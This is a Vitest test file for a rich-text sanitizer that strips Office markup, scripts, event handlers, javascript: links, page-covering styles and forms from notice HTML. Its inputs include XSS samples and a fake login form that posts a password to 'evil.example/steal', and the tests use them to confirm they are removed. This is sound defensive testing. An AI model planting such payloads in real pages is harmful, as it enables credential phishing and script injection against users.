// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { noticeHtml, stripOfficeParagraphs } from './rich-text'

describe('notice rich text', () => {
  // In the third row a greedy match would run from the first opening tag to the last closing one
  // and swallow "b". The fourth row spans two lines, which the pattern excludes, so it comes back
  // unchanged.
  it.each([
    ['<p>甲<o:p></o:p></p>', '<p>甲</p>'],
    ['<p>甲<o:p>&nbsp;</o:p>乙<O:P>填充</O:P></p>', '<p>甲乙</p>'],
    ['<o:p>a</o:p>b<o:p>c</o:p>', 'b'],
    ['<p><o:p>跨\n行</o:p></p>', '<p><o:p>跨\n行</o:p></p>'],
    ['<p>无标记</p>', '<p>无标记</p>'],
  ])('strips one-line o:p elements from %j', (input, output) => {
    expect(stripOfficeParagraphs(input)).toBe(output)
  })

  it('removes script, event handlers and script links but keeps the text and formatting', () => {
    // One sample for each way to run script: an element, an event handler attribute and a link
    // scheme.
    const html =
      '<p><strong>通知</strong><o:p></o:p></p><script>window.hacked=1</script>' +
      '<img src="x.png" onerror="window.hacked=2"><a href="javascript:window.hacked=3">链接</a>'
    const out = noticeHtml(html)
    expect(out).toContain('<strong>通知</strong>')
    expect(out).toContain('链接')
    expect(out).not.toMatch(/script|onerror|javascript:|o:p/i)
  })

  // Anything but a non-empty string gives an empty text, so a missing field or a number from the
  // server does not throw.
  it.each([undefined, null, '', 3])('shows nothing for %j', (value) => {
    expect(noticeHtml(value)).toBe('')
  })

  describe('stays inside the notice', () => {
    const render = (html: string) => {
      // Parsing the output into an element lets the tests check the resulting tree and styles, not
      // just the text.
      const root = document.createElement('div')
      root.innerHTML = noticeHtml(html)
      return root
    }

    it.each([
      ['a style sheet restyling the app', '<style>body{display:none}</style><p>正文</p>', '正文'],
      [
        'a fixed cover over the app',
        '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>',
        '请重新登录',
      ],
      [
        'a sticky or absolute box',
        '<p style="POSITION: sticky !important">甲</p><p style="position:absolute">乙</p>',
        '甲乙',
      ],
      [
        'a form with a password field posting outside',
        '<form action="https://evil.example/steal" method="post">账号已过期<input type="password" name="pw">' +
          '<button type="submit">登录</button><textarea></textarea><select><option>1</option></select></form>',
        '账号已过期',
      ],
    ])('%s is taken out, its text stays', (_name, html, text) => {
      const root = render(html)
      expect(root.querySelectorAll('style, form, input, button, textarea, select, option')).toHaveLength(0)
      for (const el of root.querySelectorAll<HTMLElement>('*')) {
        // An empty position means the declaration was removed; static and relative boxes keep
        // their place in the notice's flow.
        expect(['', 'static', 'relative']).toContain(el.style.position)
        expect(el.style.zIndex).toBe('')
      }
      // In the form row the button label and the option text must vanish with their controls,
      // while the text directly inside the form remains.
      expect(root.textContent).toBe(text)
      expect(root.innerHTML).not.toContain('evil.example')
    })

    it('opens links outside the app without handing it over', () => {
      const link = render('<p><a href="https://www.example.cn/a">办事指南</a></p>').querySelector('a')!
      // The input link has neither target nor rel; both are added during cleaning, and the address
      // stays as written.
      expect([link.target, link.rel, link.href]).toEqual([
        '_blank',
        'noopener noreferrer',
        'https://www.example.cn/a',
      ])
    })

    it('leaves ordinary formatting as it is', () => {
      const html = '<p style="color: red; position: relative;"><strong>加粗</strong><img src="a.png"></p>'
      // A relative position is allowed, so the style attribute is not touched and the output
      // equals the input character for character.
      expect(noticeHtml(html)).toBe(html)
    })
  })
})
